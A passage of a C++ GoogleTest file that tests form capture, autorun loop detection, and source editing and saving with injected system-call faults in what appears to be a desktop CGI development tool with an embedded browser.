        {"windows-1252", "<meta charset='windows-1252'>", "", "caf\\u00e9 \\u20ac", "caf\xC3\xA9 \xE2\x82\xAC"},
        {"shift_jis", "<meta charset='shift_jis'>", "", "\\u65e5\\u672c", "\xE6\x97\xA5\xE6\x9C\xAC"},
    };
    int step = 0;
    for (const Case& c : cases) {
        SCOPED_TRACE(c.name);
        OpenPage("mp" + std::to_string(step) + ".htm",
                 std::string("<html><head>") + c.head +
                     "</head><body><form action='x.cgi' method='post' enctype='multipart/form-data' " + c.form +
                     "><input name='t'><input type='file' name='f'><input type=submit id='go'></form></body></html>");
        Js(std::string("document.forms[0].t.value = '") + c.typed + "';" + file);
        ClickAt("#go");
        ASSERT_TRUE(WaitForCapture());
        CgiPart(W)->Timer1Timer(W->Timer1);
        ASSERT_TRUE(WaitForPage("run10-" + std::to_string(++step) + ".htm"));
        const std::string shown = JsText("document.body.innerText");
        // Line ends show as blanks in the page's paragraph.
        EXPECT_NE(shown.find("name=\"t\" " + c.shown + " --"), std::string::npos) << shown;
        EXPECT_NE(shown.find("filename=\"f.bin\" Content-Type: application/octet-stream A?\xC3\xA9\xC3\xBF? --"),
                  std::string::npos)
            << shown;
    }
}

TEST_F(FormCaptureTest, AutorunStartsTheRunWithOrWithoutTheInputDataPage) {
    struct Case {
        bool multipleSteps;
        bool pageWritten;
    } cases[] = {{false, true}, {true, false}};
    for (const Case& c : cases) {
        SCOPED_TRACE(c.multipleSteps ? "Multiple Steps and Autorun" : "Autorun alone");
        const std::string inputPage = Scratch() + "run10-" + std::to_string(CgiPart(W)->PageStep + 1) + ".htm";
        W->ToolButton18->SetDown(c.multipleSteps);
        W->ToolButton19->SetDown(true);
        OpenPage("a" + std::to_string(&c - cases) + ".htm",
                 "<html><body><form action='x.cgi' method='post'><input name='v' value='7'></form></body></html>");
        Js("document.forms[0].submit();");
        ASSERT_TRUE(WaitForCapture());
        const std::uint32_t before = RunSlot(k).ProcessInfo.dwProcessId;
        CgiPart(W)->Timer1Timer(W->Timer1);
        Pump();   // the capture is shown after the tick
        EXPECT_FALSE(W->Timer1->Enabled());
        EXPECT_EQ(fs::exists(inputPage), c.pageWritten);
        if (c.pageWritten) {
            EXPECT_EQ(vt::ReadFile(inputPage).find("Now you can run"), std::string::npos);
        }
        // The tick starts the run itself (which may be over already on a busy
        // machine's next event: its process is new either way).
        EXPECT_TRUE(vt::WaitUntil([&] { return RunSlot(k).ProcessInfo.dwProcessId != before; }))
            << "the tick started no run";
        Finish(before);
        EXPECT_NE(Output().find("BODY=" + Hex("v=7")), std::string::npos) << Output();
    }
}

TEST_F(FormCaptureTest, AutorunStopsWhenAPageSubmitsItselfAgainAndAgain) {
    // The script answers with a page that submits the same data as soon as it loads.
    W->MemoSource1->SetText(
        "#!/usr/bin/perl\nprint \"Content-Type: text/html\\n\\n\";\n"
        "print \"<html><body onload='document.forms[0].submit()'><form action='loop.cgi' "
        "method='post'><input name='again' value='1'></form></body></html>\\n\";\n");
    W->ToolButton18->SetDown(true);
    W->ToolButton19->SetDown(true);
    OpenPage("start.htm",
             "<html><body><form action='loop.cgi' method='post'><input name='again' value='1'></form></body></html>");
    Js("document.forms[0].submit();");
    int runs = 0;
    for (; runs < 10; ++runs) {
        ASSERT_TRUE(WaitForCapture()) << "after run " << runs;
        const std::uint32_t before = RunSlot(k).ProcessInfo.dwProcessId;
        CgiPart(W)->Timer1Timer(W->Timer1);
        Pump();   // the capture is shown after the tick
        if (!W->ToolButton19->Down()) break;
        Finish(before);
    }
    EXPECT_LT(runs, 10);
    EXPECT_FALSE(W->ToolButton19->Down());
    ASSERT_FALSE(BoxTexts().empty());
    EXPECT_NE(BoxTexts().back().find("Autorun stopped"), std::string::npos);
}

// ---- the form page's source ----

TEST_F(FormCaptureTest, EditShowsTheSourceOfLocalPagesOnly) {
    // "Edit" refuses the empty pane.
    W->ToolButton46->SetEnabled(true);
    W->ToolButton46->SetDown(true);
    CgiPart(W)->ToolButton46Click(W->ToolButton46);
    EXPECT_FALSE(W->ToolButton46->Down());
    EXPECT_EQ(BoxTexts(), std::vector<std::string>{"Cannot open file."});

    // A "+" and a blank in the path stay what they are.
    fs::create_directories(dir + "/a+b c");
    const std::string path = dir + "/a+b c/f+1 x.htm";
    vt::WriteFile(path, "<html><body>source</body></html>\r\n");
    QueueAnswer("Open", mrOk, path);
    CgiPart(W)->ToolButton37Click(W->ToolButton37);
    ASSERT_TRUE(WaitForPage("/f+1%20x.htm"));
    W->SynEdit3->SetText("");
    W->ToolButton46->SetDown(true);
    CgiPart(W)->ToolButton46Click(W->ToolButton46);
    EXPECT_TRUE(W->ToolButton46->Down());
    EXPECT_EQ(CgiPart(W)->FormPageFile, path);
    EXPECT_EQ(W->PageControl2->ActivePageIndex(), 4);
    EXPECT_EQ(W->SynEdit3->Text(), "<html><body>source</body></html>\r\n");
    EXPECT_TRUE(W->ToolBar9->Visible());
    EXPECT_FALSE(W->ToolBar6->Visible());
    EXPECT_EQ(W->ToolButton46->ImageIndex(), 33);

    // Released without changes: back to the page.
    W->ToolButton46->SetDown(false);
    CgiPart(W)->ToolButton46Click(W->ToolButton46);
    EXPECT_EQ(W->PageControl2->ActivePageIndex(), 2);
    EXPECT_TRUE(W->ToolBar6->Visible());

    // An address that is not a local file has no source to edit.
    W->CppWebBrowser2->Navigate("data:text/html,<p>x</p>");
    ASSERT_TRUE(WaitForPage("data:text/html"));
    W->ToolButton46->SetDown(true);
    CgiPart(W)->ToolButton46Click(W->ToolButton46);
    EXPECT_FALSE(W->ToolButton46->Down());
    EXPECT_EQ(BoxTexts().back().rfind("Cannot open file\r\ndata:text/html,", 0), 0u) << BoxTexts().back();
}

TEST_F(FormCaptureTest, ReleasingEditWithChangesAsksAndASaveThatFailsKeepsTheSource) {
    const std::string path = dir + "/form.htm";
    vt::WriteFile(path, "<html><body>old</body></html>");
    QueueAnswer("Open", mrOk, path);
    CgiPart(W)->ToolButton37Click(W->ToolButton37);
    ASSERT_TRUE(WaitForPage("form.htm"));
    W->ToolButton46->SetDown(true);
    CgiPart(W)->ToolButton46Click(W->ToolButton46);
    W->SynEdit3->SetText("<html><body>new</body></html>");
    W->SynEdit3->OnChange(W->SynEdit3);
    ASSERT_TRUE(CgiPart(W)->ToolButton38->Enabled());

    // Cancel: the source view stays.
    QueueAnswer("Changes will take effect only after", mrCancel);
    W->ToolButton46->SetDown(false);
    CgiPart(W)->ToolButton46Click(W->ToolButton46);
    EXPECT_TRUE(W->ToolButton46->Down());
    EXPECT_EQ(W->PageControl2->ActivePageIndex(), 4);

    // Yes, but the file is gone and its Save As dialog is cancelled: the text stays, unsaved.
    fs::remove(path);
    QueueAnswer("Changes will take effect only after", mrYes);
    QueueAnswer("Save As", mrCancel);
    W->ToolButton46->SetDown(false);
    CgiPart(W)->ToolButton46Click(W->ToolButton46);
    EXPECT_TRUE(W->ToolButton46->Down());
    EXPECT_EQ(W->PageControl2->ActivePageIndex(), 4);
    EXPECT_EQ(W->SynEdit3->Text(), "<html><body>new</body></html>");
    EXPECT_TRUE(CgiPart(W)->ToolButton38->Enabled());

    // Yes and a name without a dot: ".htm" is added, the page shows as saved.
    QueueAnswer("Changes will take effect only after", mrYes);
    QueueAnswer("Save As", mrOk, dir + "/saved");
    W->ToolButton46->SetDown(false);
    CgiPart(W)->ToolButton46Click(W->ToolButton46);
    EXPECT_FALSE(W->ToolButton46->Down());
    EXPECT_EQ(vt::ReadFile(dir + "/saved.htm"), "<html><body>new</body></html>\r\n");
    EXPECT_EQ(CgiPart(W)->FormPageFile, dir + "/saved.htm");
    EXPECT_EQ(W->PageControl2->ActivePageIndex(), 2);
    EXPECT_TRUE(WaitUntil([&] { return W->CppWebBrowser2->LocationURL().find("saved.htm") != std::string::npos; }));

    // Save and Save As report failed writes with their codes: the file may
    // not be written (a file it may write is saved in place even where its
    // folder takes no new file), nor may a new one be made in its folder.
    CgiPart(W)->ToolButton38->SetEnabled(true);
    fs::permissions(dir + "/saved.htm", fs::perms::owner_read);
    fs::permissions(dir, fs::perms::owner_read | fs::perms::owner_exec);
    {
        vt::OrdinaryRights ordinary;
        CgiPart(W)->ToolButton38Click(CgiPart(W)->ToolButton38);
        QueueAnswer("Save As", mrOk, dir + "/other.htm");
        CgiPart(W)->ToolButton39Click(CgiPart(W)->ToolButton39);
    }
    fs::permissions(dir, fs::perms::owner_all);
    fs::permissions(dir + "/saved.htm", fs::perms::owner_read | fs::perms::owner_write);
    EXPECT_EQ(ErrorCodes(), (std::vector<int>{1278, 1277}));
    EXPECT_EQ(vt::ReadFile(dir + "/saved.htm"), "<html><body>new</body></html>\r\n");
    EXPECT_FALSE(fs::exists(dir + "/other.htm"));
}

// "Edit" released: the pane shows the form page again, saved or not as the
// user answered; when the page's file is not there any more (removed while
// its source was shown, or a file saved under a new name that the system
// cannot find afterwards), the pane is not navigated and the code of the way
// back is shown, and the source stays as typed.
TEST_F(FormCaptureTest, ReturningToThePageShowsItOrTheCodeOfTheWayBack) {
    struct Case {
        const char* name;
        bool edited;   // the source was changed: releasing asks whether to save
        int answer;   // the answer to that question
        bool pageGone;   // the page's file is removed while its source is shown
        bool savedNotFound;   // the file saved under a new name cannot be looked at afterwards
        int code;   // 0: the pane shows the page again
    };
    const Case cases[] = {
        {"unchanged", false, 0, false, false, 0},
        {"unchanged, the page removed", false, 0, true, false, 1280},
        {"changed, saved", true, mrYes, false, false, 0},
        {"changed, saved under a new name that cannot be found afterwards", true, mrYes, true, true, 1281},
        {"changed, not saved", true, mrNo, false, false, 0},
        {"changed, not saved, the page removed", true, mrNo, true, false, 1282},
    };
    const std::string old = "<html><body>old</body></html>", typed = "<html><body>new</body></html>";
    for (const Case& c : cases) {
        SCOPED_TRACE(c.name);
        const int i = static_cast<int>(&c - cases);
        const std::string name = "back" + std::to_string(i) + ".htm", path = dir + "/" + name;
        const std::string savedAs = dir + "/saved-as" + std::to_string(i) + ".htm";
        OpenPage(name, old);
        W->ToolButton46->SetDown(true);
        CgiPart(W)->ToolButton46Click(W->ToolButton46);
        ASSERT_EQ(W->PageControl2->ActivePageIndex(), 4);
        if (c.edited) {
            W->SynEdit3->SetText(typed);
            W->SynEdit3->OnChange(W->SynEdit3);
        }
        // Meanwhile the pane shows another page: whether it is navigated back shows.
        const std::string other = "data:text/html,<p>other" + std::to_string(i) + "</p>";
        W->CppWebBrowser2->Navigate(other);
        ASSERT_TRUE(WaitForPage("other" + std::to_string(i)));
        const std::string shownBefore = W->CppWebBrowser2->LocationURL();
        if (c.pageGone) fs::remove(path);
        boxes.clear();
        if (c.answer) QueueAnswer("Changes will take effect only after", c.answer);
        if (c.answer == mrYes && c.pageGone) QueueAnswer("Save As", mrOk, savedAs);   // Save asks for a name
        if (c.savedNotFound) Sys::Fail(Sys::Call::stat, {.error = EIO, .subject = "saved-as"});
        W->ToolButton46->SetDown(false);
        CgiPart(W)->ToolButton46Click(W->ToolButton46);
        Sys::ResetFaults();

        const std::vector<std::string> asked =
            c.edited ? std::vector<std::string>{"Changes will take effect only after you save them.\r\nSave changes?"}
                     : std::vector<std::string>{};
        const auto texts = BoxTexts();
        EXPECT_EQ(std::vector<std::string>(texts.begin(), texts.begin() + std::min(texts.size(), asked.size())), asked);
        EXPECT_EQ(ErrorCodes(), c.code ? std::vector<int>{c.code} : std::vector<int>{});
        // Back on the page's side of the pane in every case.
        EXPECT_FALSE(W->ToolButton46->Down());
        EXPECT_EQ(W->PageControl2->ActivePageIndex(), 2);
        EXPECT_FALSE(W->ToolBar9->Visible());
        EXPECT_TRUE(W->ToolBar6->Visible());
        EXPECT_EQ(W->ToolButton46->ImageIndex(), 21);
        // The source as typed; saved only after Yes.
        EXPECT_EQ(W->SynEdit3->Text(), c.edited ? typed : old);
        EXPECT_EQ(CgiPart(W)->ToolButton38->Enabled(), c.answer == mrNo);
        const std::string saved = c.answer == mrYes ? typed + "\r\n" : old;
        if (c.answer == mrYes && c.pageGone) {
            EXPECT_EQ(vt::ReadFile(savedAs), saved);
            EXPECT_EQ(CgiPart(W)->FormPageFile, savedAs);
        } else if (!c.pageGone) {
            EXPECT_EQ(vt::ReadFile(path), saved);
        }
        if (c.code == 0) {
            EXPECT_TRUE(WaitForPage(name)) << W->CppWebBrowser2->LocationURL();
        } else {
            EXPECT_EQ(W->CppWebBrowser2->LocationURL(), shownBefore);
        }
    }
}

// "Save" and "Save As" of a form page's source when a system call of the
// platform layer fails (through its table of calls): each shows its code, the
// edited source stays unsaved in the window, and no file is changed or made.
TEST_F(FormCaptureTest, SavesOfTheSourceThatTheSystemRefusesShowTheirCodes) {
    struct Case {
        const char* name;
        bool pageGone;   // the page's file was removed meanwhile: Save asks for a name
        TToolButton* TCgiWindowPart::*button;
        bool asksName;
        Sys::Call call;
        Sys::Fault fault;
        int code;
    };
    const Case cases[] = {
        {"Save",
         false,
         &TCgiWindowPart::ToolButton38,
         false,
         Sys::Call::write,
         {.error = ENOSPC, .subject = Sys::UnnamedIn(dir)},
         1278},
        {"Save of a page whose file is gone",
         true,
         &TCgiWindowPart::ToolButton38,
         true,
         Sys::Call::open,
         {.error = EACCES, .subject = dir, .flags = O_TMPFILE},
         1279},
        {"Save As",
         false,
         &TCgiWindowPart::ToolButton39,
         true,
         Sys::Call::rename,
         {.error = EIO, .subject = "other.htm"},
         1277},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.name);
        const std::string name = "form" + std::to_string(&c - cases) + ".htm";
        const std::string path = dir + "/" + name, old = "<html><body>old</body></html>";
        OpenPage(name, old);
        W->ToolButton46->SetDown(true);
        CgiPart(W)->ToolButton46Click(W->ToolButton46);
        ASSERT_EQ(W->PageControl2->ActivePageIndex(), 4);
        W->SynEdit3->SetText("<html><body>new</body></html>");
        W->SynEdit3->OnChange(W->SynEdit3);
        if (c.pageGone) fs::remove(path);
        boxes.clear();
        if (c.asksName) QueueAnswer("Save As", mrOk, dir + "/other.htm");
        Sys::Fail(c.call, c.fault);
        (CgiPart(W)->*c.button)->Click();
        EXPECT_EQ(Sys::Failures(c.call), 1);
        Sys::ResetFaults();
        EXPECT_EQ(ErrorCodes(), std::vector<int>{c.code});
        EXPECT_EQ(W->SynEdit3->Text(), "<html><body>new</body></html>");
        EXPECT_TRUE(CgiPart(W)->ToolButton38->Enabled());
        EXPECT_EQ(fs::exists(path), !c.pageGone);
        if (!c.pageGone) {
            EXPECT_EQ(vt::ReadFile(path), old);
        }
        EXPECT_FALSE(fs::exists(dir + "/other.htm"));
        // Back to the page without saving.
        QueueAnswer("Changes will take effect only after", mrNo);
        W->ToolButton46->SetDown(false);
        CgiPart(W)->ToolButton46Click(W->ToolButton46);
        EXPECT_EQ(W->PageControl2->ActivePageIndex(), 2);
        // A page whose file is gone cannot be shown again: its code.
        EXPECT_EQ(ErrorCodes(), c.pageGone ? (std::vector<int>{c.code, 1282}) : std::vector<int>{c.code});
    }
}

}   // namespace
